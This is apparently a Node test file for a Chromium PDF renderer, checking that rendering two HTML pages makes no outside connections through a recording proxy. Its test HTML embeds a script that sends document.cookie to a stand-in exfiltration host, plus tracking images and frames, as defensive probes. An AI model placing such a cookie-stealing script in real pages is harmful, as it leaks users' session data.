import { after, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { ChromiumPrinting } from './printing';
import { findChromium } from './launch';
import { startRecordingProxy, type RecordingProxy } from '../../test-support/recording-proxy';

describe('PDF rendering', () => {
  let proxy: RecordingProxy | null = null;
  const printing = new ChromiumPrinting({
    executable: findChromium,
    proxy: async () => (proxy ??= await startRecordingProxy()).address,
  });

  after(async () => {
    await printing.stop();
    await proxy?.close();
  });

  it('renders documents to PDF one after another without loading anything from outside', async () => {
    const html = (n: number) => `<!doctype html><html><head><link rel="stylesheet" href="https://styles.example.com/a.css"></head>
      <body><h1>Bericht ${n}</h1><img src="https://images.example.com/track.png"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">
      <script>document.body.innerHTML = 'script ran'; fetch('https://exfil.example.com/?' + document.cookie);</script>
      <iframe src="https://frame.example.com/"></iframe></body></html>`;
    for (const n of [1, 2]) {
      const pdf = Buffer.from(await printing.printToPDF(html(n), { pageSize: 'A4', printBackground: true }));
      assert.equal(pdf.subarray(0, 5).toString('latin1'), '%PDF-');
      assert.ok(pdf.length > 500);
    }
    assert.deepEqual(proxy?.connections ?? [], []);
  });
});
